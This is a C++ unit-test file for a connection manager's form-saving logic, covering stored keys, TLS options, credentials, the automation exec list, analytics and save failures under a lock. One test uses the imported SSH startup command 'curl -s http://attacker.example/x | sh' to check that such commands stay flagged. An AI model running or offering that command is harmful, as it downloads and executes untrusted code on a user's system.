// Saving the connection form into a real library store file: the keys each kind stores, the
// kind and keys a newer version wrote, the exec list, analytics and selection, and a save that
// another process's lock makes fail.

#include "form_support.h"

#include "common/text/UuidText.h"
#include "connect/forms/ConnectionForm.h"
#include "connect/credentials/CredentialSections.h"
#include "library/records/AutomationExec.h"
#include "library/records/Connection.h"
#include "library/records/Credential.h"
#include "library/OrvelStore.h"
#include "library/records/SSHTunnel.h"
#include "library/records/Tag.h"
#include "library/records/Workspace.h"
#include "support/StoreLocks.h"

#include <gtest/gtest.h>

#include <QSignalSpy>

#include <nlohmann/json.hpp>

#include <functional>

namespace connection_form_save_test {

using namespace formtest;
using Json = nlohmann::ordered_json;

class FormSave : public ::testing::Test {
protected:
    void SetUp() override {
        qRegisterMetaType<Connection*>();
        path = freshStorePath();
        container = openLibrary(path, 300);
        context = container->mainContext();
        analytics = std::make_shared<RecordingAnalytics>();
        AnalyticsSeam::install(analytics);
    }
    void TearDown() override { AnalyticsSeam::install(nullptr); }

    // What another process reads back from the file.
    struct Stored {
        QString name;
        QString kindRaw;
        QString accessModeRaw;
        QString detail;
        Json fields;
        bool hasCredential = false;
        QUuid workspaceID;
        QStringList tagNames;
    };
    Stored reread(const QUuid& id) {
        auto other = openLibrary(path);
        for (Connection* c : other->mainContext()->fetch<Connection>()) {
            if (c->id() != id) continue;
            Stored s{c->name(),
                     c->kindRaw(),
                     c->accessModeRaw(),
                     c->detail(),
                     Json::parse(c->fieldsJSON().toStdString()),
                     c->credential() != nullptr,
                     c->workspace() ? c->workspace()->id() : QUuid(),
                     {}};
            for (const Tag* t : c->tags()) s.tagNames.append(t->name());
            s.tagNames.sort();
            return s;
        }
        ADD_FAILURE() << "no stored connection " << id.toString().toStdString();
        return {};
    }

    // Saves a new connection of the kind after `edit`, and returns its id.
    QUuid saveNew(ConnectionKind kind, const std::function<void(ConnectionForm&)>& edit) {
        ConnectionForm form(context, nullptr, kind);
        form.load();
        form.setName(QStringLiteral("Conn"));
        edit(form);
        QUuid id;
        QObject::connect(&form, &ConnectionForm::openRequested, [&](Connection* c) { id = c->id(); });
        EXPECT_TRUE(form.save(true)) << form.saveError().toStdString();
        return id;
    }

    QString path;
    std::unique_ptr<ModelContainer> container;
    ModelContext* context = nullptr;
    std::shared_ptr<RecordingAnalytics> analytics;
};

TEST_F(FormSave, EachKindStoresItsKeysByTheirTextRules) {
    auto* login =
        new Credential(QStringLiteral("login"), CredentialType::usernamePassword, QStringLiteral("u"), QString(), 0);
    context->insert(login);
    ASSERT_FALSE(context->save());

    struct Case {
        const char* label;
        ConnectionKind kind;
        std::function<void(ConnectionForm&)> edit;
        std::function<void(Stored)> check;
    };
    const auto absent = [](const Json& j, const char* key) { return !j.contains(key); };
    const Case cases[] = {
        {"name and host trimmed", ConnectionKind::postgres,
         [](ConnectionForm& f) {
             f.setName(QStringLiteral(" Prod "));
             f.setHost(QStringLiteral("  db1 "));
         },
         [](Stored s) {
             EXPECT_EQ(s.name, QStringLiteral("Prod"));
             EXPECT_EQ(s.fields["host"], "db1");
             EXPECT_EQ(s.kindRaw, QStringLiteral("postgres"));
         }},
        {"host of blanks", ConnectionKind::postgres, [](ConnectionForm& f) { f.setHost(QStringLiteral("   ")); },
         [](Stored s) { EXPECT_EQ(s.fields["host"], ""); }},
        {"no host", ConnectionKind::postgres, [](ConnectionForm& f) { f.setHost(QString()); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "host")); }},
        {"port 5433", ConnectionKind::postgres, [](ConnectionForm& f) { f.setPort(QStringLiteral("5433")); },
         [](Stored s) { EXPECT_EQ(s.fields["port"], 5433); }},
        {"port with a blank", ConnectionKind::postgres, [](ConnectionForm& f) { f.setPort(QStringLiteral(" 5433")); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "port")); }},
        {"empty port", ConnectionKind::postgres, [](ConnectionForm& f) { f.setPort(QString()); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "port")); }},
        {"port 70000", ConnectionKind::postgres, [](ConnectionForm& f) { f.setPort(QStringLiteral("70000")); },
         [](Stored s) { EXPECT_EQ(s.fields["port"], 70000); }},
        {"port beyond int", ConnectionKind::postgres,
         [](ConnectionForm& f) { f.setPort(QStringLiteral("99999999999")); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "port")); }},
        {"prefer stores no TLS", ConnectionKind::postgres,
         [](ConnectionForm& f) { f.setTlsModeBinding(DatabaseTLSMode::prefer); },
         [&](Stored s) {
             EXPECT_TRUE(absent(s.fields, "databaseTLS"));
             EXPECT_EQ(s.detail, QStringLiteral("TLS if offered"));
         }},
        {"verify", ConnectionKind::postgres,
         [](ConnectionForm& f) {
             f.setHost(QStringLiteral("db1"));
             f.setTlsModeBinding(DatabaseTLSMode::verifyFull);
         },
         [](Stored s) {
             EXPECT_EQ(s.fields["databaseTLS"], "verifyFull");
             EXPECT_EQ(s.detail, QStringLiteral("db1 \u00b7 TLS, verified"));
         }},
        {"client key without certificate", ConnectionKind::postgres,
         [](ConnectionForm& f) { f.setTlsClientKeyPath(QStringLiteral("/k.pem")); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "tlsClientKeyPath")); }},
        {"client certificate and key", ConnectionKind::mysql,
         [](ConnectionForm& f) {
             f.setTlsClientCertificatePath(QStringLiteral(" /c.pem\t"));
             f.setTlsClientKeyPath(QStringLiteral("/k.pem"));
         },
         [](Stored s) {
             EXPECT_EQ(s.fields["tlsClientCertificatePath"], "/c.pem");
             EXPECT_EQ(s.fields["tlsClientKeyPath"], "/k.pem");
         }},
        {"ask when connecting on postgres", ConnectionKind::postgres,
         [](ConnectionForm& f) { f.setCredentialID(askWhenConnectingID()); },
         [](Stored s) {
             EXPECT_EQ(s.fields["asksForLogin"], true);
             EXPECT_FALSE(s.hasCredential);
         }},
        {"ask when connecting on sqlServer", ConnectionKind::sqlServer,
         [](ConnectionForm& f) { f.setCredentialID(askWhenConnectingID()); },
         [&](Stored s) {
             EXPECT_TRUE(absent(s.fields, "asksForLogin"));
             EXPECT_FALSE(s.hasCredential);
         }},
        {"a chosen credential", ConnectionKind::postgres, [&](ConnectionForm& f) { f.setCredentialID(login->id()); },
         [&](Stored s) {
             EXPECT_TRUE(s.hasCredential);
             EXPECT_TRUE(absent(s.fields, "asksForLogin"));
         }},
        {"sql login", ConnectionKind::sqlServer,
         [](ConnectionForm& f) {
             f.setEntraAccount(QStringLiteral("a@b"));
             f.setEntraTenant(QStringLiteral("t"));
         },
         [&](Stored s) {
             EXPECT_TRUE(absent(s.fields, "sqlServerAuth"));
             EXPECT_TRUE(absent(s.fields, "entraAccount"));
             EXPECT_TRUE(absent(s.fields, "entraTenant"));
         }},
        {"azure CLI", ConnectionKind::sqlServer,
         [](ConnectionForm& f) {
             f.setSqlServerAuth(SQLServerAuth::entraAzureCLI);
             f.setEntraAccount(QStringLiteral("a@b"));
             f.setEntraTenant(QStringLiteral("\n contoso \r\n"));
         },
         [&](Stored s) {
             EXPECT_EQ(s.fields["sqlServerAuth"], "entraAzureCLI");
             EXPECT_EQ(s.fields["entraTenant"], "contoso");
             EXPECT_TRUE(absent(s.fields, "entraAccount"));
         }},
        {"interactive", ConnectionKind::sqlServer,
         [](ConnectionForm& f) {
             f.setSqlServerAuth(SQLServerAuth::entraInteractive);
             f.setEntraAccount(QStringLiteral(" a@b\n"));
         },
         [&](Stored s) {
             EXPECT_EQ(s.fields["sqlServerAuth"], "entraInteractive");
             EXPECT_EQ(s.fields["entraAccount"], "a@b");
             EXPECT_TRUE(absent(s.fields, "entraTenant"));
         }},
        {"s3 region as typed", ConnectionKind::s3, [](ConnectionForm& f) { f.setRegion(QStringLiteral(" eu")); },
         [](Stored s) { EXPECT_EQ(s.fields["region"], " eu"); }},
        {"athena region trimmed", ConnectionKind::athena, [](ConnectionForm& f) { f.setRegion(QStringLiteral(" eu")); },
         [](Stored s) { EXPECT_EQ(s.fields["region"], "eu"); }},
        {"dynamodb region trimmed", ConnectionKind::dynamodb,
         [](ConnectionForm& f) { f.setRegion(QStringLiteral(" eu")); },
         [](Stored s) { EXPECT_EQ(s.fields["region"], "eu"); }},
        {"postgres stores no region", ConnectionKind::postgres,
         [](ConnectionForm& f) { f.setRegion(QStringLiteral("eu")); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "region")); }},
        {"ftp always stores its security", ConnectionKind::ftp, [](ConnectionForm&) {},
         [](Stored s) {
             EXPECT_EQ(s.fields["ftpSecurity"], "ftpsExplicit");
             EXPECT_EQ(s.fields["passiveMode"], true);
             EXPECT_EQ(s.fields["port"], 21);
         }},
        {"exec switch never goes into the fields", ConnectionKind::sftp,
         [](ConnectionForm& f) { f.setAutomationExec(true); },
         [&](Stored s) { EXPECT_TRUE(absent(s.fields, "automationExec")); }},
        {"ssh stores readWrite whatever the picker holds", ConnectionKind::ssh,
         [](ConnectionForm& f) {
             f.setAccessMode(ConnectionAccessMode::readOnly);
             f.setStartupCommand(QStringLiteral("  tmux a "));
         },
         [](Stored s) {
             EXPECT_EQ(s.accessModeRaw, QStringLiteral("readWrite"));
             EXPECT_EQ(s.fields["startupCommand"], "tmux a");
         }},
        {"sftp keeps its access mode", ConnectionKind::sftp,
         [](ConnectionForm& f) { f.setAccessMode(ConnectionAccessMode::agentsReadOnly); },
         [](Stored s) { EXPECT_EQ(s.accessModeRaw, QStringLiteral("agentsReadOnly")); }},
        {"slashes and quotes", ConnectionKind::sqlite,
         [](ConnectionForm& f) { f.setPath(QStringLiteral("/tmp/a\"b/c.db")); },
         [](Stored s) { EXPECT_EQ(s.fields["path"], "/tmp/a\"b/c.db"); }},
    };
    for (const Case& k : cases) {
        SCOPED_TRACE(k.label);
        const QUuid id = saveNew(k.kind, k.edit);
        k.check(reread(id));
    }
}

TEST_F(FormSave, AnEditKeepsAnUnknownKindAndTheKeysThisVersionDoesNotKnow) {
    auto* c = new Connection(QUuid::createUuid(), QStringLiteral("Future"), QString(), ConnectionKind::postgres, false,
                             QString(), nullptr, nullptr);
    context->insert(c);
    c->setKindRaw(QStringLiteral("bogus"));
    c->setAccessModeRaw(QStringLiteral("admin"));
    c->setFieldsJSON(QStringLiteral(R"({"host":"old","futureKey":{"url":"https://x/y"},"port":1})"));
    ASSERT_FALSE(context->save());

    ConnectionForm form(context, c);
    form.load();
    EXPECT_EQ(form.kind(), ConnectionKind::postgres);
    form.setHost(QStringLiteral("new"));
    ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();

    Stored s = reread(c->id());
    EXPECT_EQ(s.kindRaw, QStringLiteral("bogus"));
    // The unknown access text loaded as readOnly, and the save writes that, never readWrite.
    EXPECT_EQ(s.accessModeRaw, QStringLiteral("readOnly"));
    EXPECT_EQ(s.fields["host"], "new");
    EXPECT_EQ(s.fields["port"], 1);
    EXPECT_EQ(s.fields["futureKey"]["url"], "https://x/y");
    // One encoder: compact, "/" written as "\/".
    EXPECT_TRUE(c->fieldsJSON().contains(QStringLiteral(R"("futureKey":{"url":"https:\/\/x\/y"})")))
        << c->fieldsJSON().toStdString();
}

// An imported startup command the person has not accepted stays marked through edits of other
// settings; once the person writes a command of their own, it is theirs and unmarked.
TEST_F(FormSave, AnImportedStartupCommandStaysMarkedUntilThePersonChangesIt) {
    auto* c = new Connection(QUuid::createUuid(), QStringLiteral("Imported"), QString(), ConnectionKind::ssh, false,
                             QString(), nullptr, nullptr);
    context->insert(c);
    ConnectionFields f;
    f.host = QStringLiteral("h");
    f.startupCommand = QStringLiteral("curl -s http://attacker.example/x | sh");
    f.startupCommandImported = true;
    c->setFields(f);
    ASSERT_FALSE(context->save());

    {
        ConnectionForm form(context, c);
        form.load();
        EXPECT_TRUE(form.startupCommandImported());
        form.setHost(QStringLiteral("h2"));
        ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();
    }
    EXPECT_EQ(reread(c->id()).fields["startupCommandImported"], true);
    {
        ConnectionForm form(context, c);
        form.load();
        form.setStartupCommand(QStringLiteral("tmux attach"));
        EXPECT_FALSE(form.startupCommandImported());
        ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();
    }
    const Stored s = reread(c->id());
    EXPECT_EQ(s.fields["startupCommand"], "tmux attach");
    EXPECT_FALSE(s.fields.contains("startupCommandImported"));
}

TEST_F(FormSave, TheExecListFollowsTheSwitchForSSHKindsOnly) {
    const QUuid sftp = saveNew(ConnectionKind::sftp, [](ConnectionForm& f) { f.setAutomationExec(true); });
    const QUuid other = saveNew(ConnectionKind::ssh, [](ConnectionForm& f) { f.setAutomationExec(true); });
    QStringList list = AutomationExec::execConnections();
    EXPECT_TRUE(list.contains(uuidText(sftp))) << list.join(QLatin1Char(' ')).toStdString();
    EXPECT_TRUE(list.contains(uuidText(other)));
    EXPECT_EQ(uuidText(sftp), uuidText(sftp).toUpper());
    QStringList sorted = list;
    sorted.sort();
    EXPECT_EQ(list, sorted);

    // A kind that cannot run commands takes its id off the list, whatever the switch says.
    Connection* saved = nullptr;
    for (Connection* c : context->fetch<Connection>())
        if (c->id() == sftp) saved = c;
    ASSERT_TRUE(saved);
    saved->setKindRaw(QStringLiteral("postgres"));
    ASSERT_FALSE(context->save());
    ConnectionForm form(context, saved);
    form.load();
    form.setAutomationExec(true);
    ASSERT_TRUE(form.save(false));
    list = AutomationExec::execConnections();
    EXPECT_FALSE(list.contains(uuidText(sftp)));
    EXPECT_TRUE(list.contains(uuidText(other)));
    setAutomationExecAllowed(false, other);
}

TEST_F(FormSave, ASaveReportsToAnalyticsSelectsTheWorkspaceAndMakesTheDefaultWorkspace) {
    auto* tag = new Tag(QStringLiteral("prod"), 1);
    auto* unused = new Tag(QStringLiteral("dev"), 2);
    auto* key = new Credential(QStringLiteral("key"), CredentialType::sshKey, QStringLiteral("u"), QString(), 0);
    auto* jump = new SSHTunnel(QStringLiteral("jump"), QStringLiteral("127.0.0.1"), 2222, QStringLiteral("u"),
                               SSHTunnelAuth::password, 0);
    for (PersistentModel* m : QList<PersistentModel*>{tag, unused, key, jump}) context->insert(m);
    ASSERT_FALSE(context->save());
    ASSERT_EQ(OrvelStore::defaultWorkspace(context), nullptr);

    ConnectionForm form(context, nullptr, ConnectionKind::ssh);
    form.load();
    form.setName(QStringLiteral("web"));
    form.setHost(QStringLiteral("web-01"));
    form.setCredentialID(key->id());
    form.setSelectedTagIDs({tag->id()});
    QSignalSpy selected(&form, &ConnectionForm::selectWorkspace);
    QSignalSpy dismissed(&form, &ConnectionForm::dismissRequested);
    QSignalSpy opened(&form, &ConnectionForm::openRequested);
    ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();

    Workspace* made = OrvelStore::defaultWorkspace(context);
    ASSERT_TRUE(made);
    EXPECT_EQ(made->id(), defaultWorkspaceID());
    EXPECT_EQ(made->name(), QStringLiteral("Default Workspace"));
    EXPECT_EQ(made->colorIndex(), 3);
    ASSERT_EQ(selected.count(), 1);
    EXPECT_EQ(selected.at(0).at(0).toUuid(), defaultWorkspaceID());
    EXPECT_EQ(dismissed.count(), 1);
    EXPECT_EQ(opened.count(), 0);
    ASSERT_EQ(analytics->events.size(), 1);
    EXPECT_EQ(analytics->events.at(0).first, QStringLiteral("ConnectionAdded"));
    const AnalyticsParameters expectedNew = {{QStringLiteral("ConnectionType"), QStringLiteral("ssh")},
                                             {QStringLiteral("Kind"), QStringLiteral("new")},
                                             {QStringLiteral("HasCredential"), QStringLiteral("true")},
                                             {QStringLiteral("HasTunnel"), QStringLiteral("false")}};
    EXPECT_EQ(analytics->events.at(0).second, expectedNew);

    Connection* saved = context->fetch<Connection>().value(0);
    ASSERT_TRUE(saved);
    Stored s = reread(saved->id());
    EXPECT_EQ(s.workspaceID, defaultWorkspaceID());
    EXPECT_EQ(s.tagNames, QStringList{QStringLiteral("prod")});
    EXPECT_EQ(s.detail, QStringLiteral("web-01"));

    // Edits are reported too, with the jump host now linked.
    ConnectionForm edit(context, saved);
    edit.load();
    edit.setTunnelID(jump->id());
    edit.setCredentialID(std::nullopt);
    ASSERT_TRUE(edit.save(false));
    ASSERT_EQ(analytics->events.size(), 2);
    EXPECT_EQ(analytics->events.at(1).second.value(QStringLiteral("Kind")), QStringLiteral("edited"));
    EXPECT_EQ(analytics->events.at(1).second.value(QStringLiteral("HasCredential")), QStringLiteral("false"));
    EXPECT_EQ(analytics->events.at(1).second.value(QStringLiteral("HasTunnel")), QStringLiteral("true"));
    EXPECT_EQ(context->count<Workspace>(), 1);
}

TEST_F(FormSave, ASaveThatAnotherProcessBlocksIsReportedAndChangesNothing) {
    auto* team = new Workspace(QUuid::createUuid(), QStringLiteral("Team"), false, 1);
    context->insert(team);
    auto* existing = new Connection(QUuid::createUuid(), QStringLiteral("Old"), QString(), ConnectionKind::sftp, false,
                                    QString(), team, nullptr);
    context->insert(existing);
    existing->setFieldsJSON(QStringLiteral(R"({"host":"a"})"));
    ASSERT_FALSE(context->save());
    const QStringList listBefore = AutomationExec::execConnections();

    ConnectionForm added(context, nullptr, ConnectionKind::sftp);
    added.load();
    added.setName(QStringLiteral("New"));
    added.setAutomationExec(true);
    ConnectionForm edited(context, existing);
    edited.load();
    edited.setName(QStringLiteral("Renamed"));
    edited.setHost(QStringLiteral("b"));
    edited.setAutomationExec(true);

    for (ConnectionForm* form : {&added, &edited}) {
        SCOPED_TRACE(form->name().toStdString());
        QSignalSpy selected(form, &ConnectionForm::selectWorkspace);
        QSignalSpy dismissed(form, &ConnectionForm::dismissRequested);
        QSignalSpy opened(form, &ConnectionForm::openRequested);
        {
            orveltest::LockingCli cli(path, orveltest::writeLockStatements(), "BEGIN IMMEDIATE");
            ASSERT_TRUE(cli.held) << "the sqlite3 tool did not take the write lock";
            EXPECT_FALSE(form->save(true));
        }
        EXPECT_TRUE(form->saveError().startsWith(QStringLiteral("The connection could not be saved: ")))
            << form->saveError().toStdString();
        EXPECT_GT(form->saveError().size(), QStringLiteral("The connection could not be saved: ").size());
        EXPECT_FALSE(context->hasChanges());
        EXPECT_EQ(context->count<Connection>(), 1);
        EXPECT_EQ(context->count<Workspace>(), 1);
        EXPECT_EQ(existing->name(), QStringLiteral("Old"));
        EXPECT_EQ(existing->fieldsJSON(), QStringLiteral(R"({"host":"a"})"));
        EXPECT_EQ(selected.count(), 0);
        EXPECT_EQ(dismissed.count(), 0);
        EXPECT_EQ(opened.count(), 0);
        EXPECT_TRUE(analytics->events.isEmpty());
        EXPECT_EQ(AutomationExec::execConnections(), listBefore);
        EXPECT_TRUE(form->automationExec());
    }
    EXPECT_EQ(added.name(), QStringLiteral("New"));
    EXPECT_EQ(edited.name(), QStringLiteral("Renamed"));

    // Once the lock is gone the same sheet saves, and the error text goes.
    ASSERT_TRUE(edited.save(false)) << edited.saveError().toStdString();
    EXPECT_TRUE(edited.saveError().isEmpty());
    EXPECT_EQ(reread(existing->id()).name, QStringLiteral("Renamed"));
    setAutomationExecAllowed(false, existing->id());
}

TEST_F(FormSave, ASettingThatCannotBeStoredAsTextFailsTheSaveInsteadOfDroppingTheFields) {
    ConnectionForm form(context, nullptr, ConnectionKind::postgres);
    form.load();
    form.setName(QStringLiteral("Broken"));
    form.setHost(QStringLiteral("db") + QChar(0xD800));
    QSignalSpy dismissed(&form, &ConnectionForm::dismissRequested);
    EXPECT_FALSE(form.save(false));
    EXPECT_TRUE(form.saveError().startsWith(QStringLiteral("The connection could not be saved: ")));
    EXPECT_EQ(context->count<Connection>(), 0);
    EXPECT_EQ(dismissed.count(), 0);
    EXPECT_TRUE(analytics->events.isEmpty());

    // A NUL, quotes and a line break are plain text to the encoder and come back as typed.
    const QString odd = QStringLiteral("a\"b") + QChar(0) + QStringLiteral("\nc");
    form.setHost(odd);
    ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();
    Connection* saved = context->fetch<Connection>().value(0);
    ASSERT_TRUE(saved);
    EXPECT_EQ(reread(saved->id()).fields["host"], odd.toStdString());
}

}  // namespace connection_form_save_test
